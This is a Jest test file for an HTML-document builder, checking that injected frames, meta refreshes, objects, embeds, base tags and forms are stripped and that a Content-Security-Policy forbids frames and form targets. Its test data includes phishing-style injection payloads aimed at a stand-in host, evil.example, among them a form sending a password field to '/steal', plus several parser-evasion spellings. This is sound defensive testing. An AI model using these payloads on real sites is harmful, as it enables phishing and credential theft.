/**
 * @jest-environment jsdom
 */
import { buildHtmlDocument, dropForeignElements } from '../htmlDocument';

// The page is read back by a browser's own parser, so a tag the dropping misses is seen as the
// element it builds, whatever its spelling.
const parse = (doc: string) => new DOMParser().parseFromString(doc, 'text/html');
const FOREIGN =
  'iframe,frame,frameset,object,embed,base,form,body meta,meta[http-equiv="refresh" i]';

describe('a fragment keeps to its own document', () => {
  it.each([
    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/login">'],
    ['a refresh in capitals', '<META HTTP-EQUIV=Refresh CONTENT="0;url=https://evil.example">'],
    ['a frame', '<iframe src="https://evil.example/login" width="100%"></iframe>'],
    ['a frame written into its own document', '<iframe srcdoc="<h1>请重新登录</h1>"></iframe>'],
    ['a frame set', '<frameset><frame src="https://evil.example"></frameset>'],
    ['a plugin object', '<object data="https://evil.example/x.html"></object>'],
    ['an embed', '<embed src="https://evil.example/x.html">'],
    ['a base', '<base href="https://evil.example/"><a href="login">登录</a>'],
    ['a form', '<form action="https://evil.example/steal"><input name="pwd"></form>'],
    ['a tag with a slash for a blank', '<iframe/src="https://evil.example">'],
    ['a tag broken across a newline', '<iframe\nsrc="https://evil.example">'],
    ['a tag that dropping would join', '<ifr<iframe>ame src="https://evil.example">'],
    [
      'a frame inside a picture',
      '<svg><foreignObject><iframe src="https://evil.example"></iframe></foreignObject></svg>',
    ],
    ['an unclosed tag at the end', '<p>说明</p><iframe src="https://evil.example"'],
  ])('%s is dropped before the page is built', (_, fragment) => {
    for (const doc of [buildHtmlDocument(fragment), buildHtmlDocument(fragment, true)]) {
      expect(parse(doc).querySelectorAll(FOREIGN)).toHaveLength(0);
    }
  });

  it('keeps the text, pictures and links around them', () => {
    const doc = parse(
      buildHtmlDocument(
        '<p>任务说明</p><iframe srcdoc="<h1>请重新登录</h1>"></iframe><form><label>姓名</label></form>' +
          '<img src="a.png"><a href="https://x.example/a">资料</a>',
        true,
      ),
    );
    expect(doc.body.textContent).toBe('任务说明姓名资料');
    expect(doc.querySelectorAll('img, a')).toHaveLength(2);
    expect(dropForeignElements('<p>metadata 与 former</p><metadata></metadata>')).toBe(
      '<p>metadata 与 former</p><metadata></metadata>',
    );
  });

  it('forbids frames and form targets in the policy of both forms', () => {
    for (const doc of [buildHtmlDocument('<p>a</p>'), buildHtmlDocument('<p>a</p>', true)]) {
      const policies = parse(doc).querySelectorAll('meta[http-equiv="Content-Security-Policy"]');
      expect(policies).toHaveLength(1);
      const policy = policies[0].getAttribute('content')!;
      expect(policy).toContain("frame-src 'none'");
      expect(policy).toContain("form-action 'none'");
    }
  });
});
